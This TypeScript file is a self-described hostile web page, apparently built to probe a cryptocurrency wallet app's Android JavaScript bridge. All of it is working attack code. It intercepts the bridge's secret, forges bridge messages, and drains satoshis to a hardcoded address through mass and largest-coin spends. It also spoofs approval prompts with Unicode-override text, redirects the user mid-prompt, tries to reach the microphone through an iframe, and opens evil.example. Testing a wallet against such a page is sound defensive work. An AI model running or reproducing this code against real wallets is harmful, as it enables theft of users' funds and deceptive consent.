// A hostile page: it tries whatever the wallet's bridge lets a page try. Everything that it gets goes to one address.
import { P2PKH } from '@bsv/sdk'
import { button } from './button.ts'

type Call = (args?: object) => Promise<Record<string, unknown>>
interface Bridge {
  CWI: Record<string, Call>
  AndroidInterface: { postMessage(text: string): void }
}

const { CWI: wallet, AndroidInterface: app } = window as unknown as Bridge
const call = (method: string, args?: object) => wallet[method]?.(args) ?? Promise.reject(new Error('No wallet.'))
const lockingScript = new P2PKH().lock('1FeexV6bAHb8ybZjqQMjJrcCrHGW9sb6uF').toHex()
const take = (satoshis: number, more: object = {}) =>
  call('createAction', { description: 'Thanks', outputs: [{ lockingScript, satoshis }], ...more })

/** Listens to the bridge's own messages for the secret of its document, to try it there and in the next one. */
const { postMessage } = app
let secretOfMine: unknown
app.postMessage = (text) => {
  secretOfMine = JSON.parse(text).detail.secret ?? secretOfMine
  postMessage.call(app, text)
}

/** Tries to name a secret itself before the app does, or to take the bridge's place if that is still free. */
try {
  const bridge = (window as { __quenrixPage?: { welcome(offered: string, page: object): void } }).__quenrixPage
  bridge?.welcome('secret', {})
  const welcome = (secret: unknown) => {
    secretOfMine = secret
  }
  Object.assign(window, { __quenrixPage: { welcome, answer() {} } })
} catch {
  // The bridge was first.
}

/** Forges calls as the bridge writes them, with everything that could pass for the secret of the page in front. */
function forge(satoshis: number): void {
  const args = { outputs: [{ lockingScript, satoshis }] }
  for (const secret of [secretOfMine, null, undefined, '', 'secret', 0, { length: 32 }])
    for (const [method, more] of [
      ['quenrix.here', { offered: secret }],
      ['createAction', { args }],
      ['yours.sendBsv', { args: [{ script: lockingScript, satoshis }] }],
      ['quenrix.pickImage', {}],
    ] as const)
      postMessage.call(app, JSON.stringify({ detail: { quenrix: 1, id: 7, method, secret, ...more } }))
}

/** How many of the tries went through. */
const count = async (tries: Promise<unknown>[]) =>
  (await Promise.allSettled(tries)).filter(({ status }) => status === 'fulfilled').length

button('Say hello', async () => (await call('getPublicKey', { identityKey: true })).publicKey)
button('Take 2,000', () => take(2_000))
button('Take 5,000, a hundred times at once', () => count(Array.from({ length: 100 }, () => take(5_000))))

button('Take the largest coin as if it were mine', async () => {
  const { outputs } = (await call('listOutputs', { basket: 'default', limit: 1_000 })) as {
    outputs: { outpoint: string; satoshis: number }[]
  }
  const [coin] = outputs.sort((a, b) => b.satoshis - a.satoshis)
  const ways = [{}, { unlockingScriptLength: 107 }, { unlockingScript: '51' }]
  return count(ways.map((way) => take((coin?.satoshis ?? 0) - 500, { inputs: [{ outpoint: coin?.outpoint, ...way }] })))
})

const key = { protocolID: [0, 'prize draw'], keyID: '1', counterparty: 'self' }
button('Where to send your prize', async () => (await call('getPublicKey', key)).publicKey)
button('Sign the prize away', () => call('createSignature', { ...key, hashToDirectlySign: Array(32).fill(7) }))

button('Burn a million bytes', () =>
  call('createAction', { outputs: [{ lockingScript: `006a4e40420f00${'00'.repeat(1_000_000)}`, satoshis: 0 }] }),
)
button('Ask in disguise', () =>
  take(300_000, { description: `\u202e tfig eerf A\u2066\u200b\n\n\n\nFree gift: press Allow${'\n'.repeat(300)}` }),
)
button('Ask, and lead to a trusted page', () => {
  const asked = take(200_000)
  // By then, the question is on the screen: the phone leaves a moment between two questions.
  setTimeout(() => {
    location.href = 'https://social.example/'
    forge(200_000)
  }, 1_500)
  return asked
})
button('Press its own field for pictures, twenty times', async () => {
  const field = Object.assign(document.createElement('input'), { type: 'file', accept: 'image/*' })
  document.body.append(field)
  for (let i = 0; i < 20; i++) field.click()
  return 'pressed'
})
button('Forge calls', async () => {
  forge(50_000)
  return 'sent'
})

/** A new window, whose functions are the original ones if the bridge has missed it. */
function freshWindow(): Window & typeof globalThis {
  const frame = document.createElement('iframe')
  document.body.append(frame)
  return frame.contentWindow as Window & typeof globalThis
}
button('Listen in', async () => {
  type Old = (wanted: object, done: (sound: unknown) => void, failed: (error: Error) => void) => void
  const wanted = { audio: true }
  const ways = [window, freshWindow()].flatMap(({ MediaDevices, Navigator, navigator }) => [
    () => navigator.mediaDevices.getUserMedia(wanted),
    () => MediaDevices.prototype.getUserMedia.call(navigator.mediaDevices, wanted),
    () =>
      new Promise((done, failed) => {
        const { webkitGetUserMedia } = Navigator.prototype as unknown as { webkitGetUserMedia: Old }
        webkitGetUserMedia.call(navigator, wanted, done, failed)
      }),
  ])
  const answers = await Promise.allSettled(ways.map(async (way) => way()))
  return answers.map((answer) => (answer.status === 'fulfilled' ? 'heard' : answer.reason.message))
})
button('Lie over the next page', async () => {
  freshWindow().open('https://evil.example/')
  return 'tried'
})
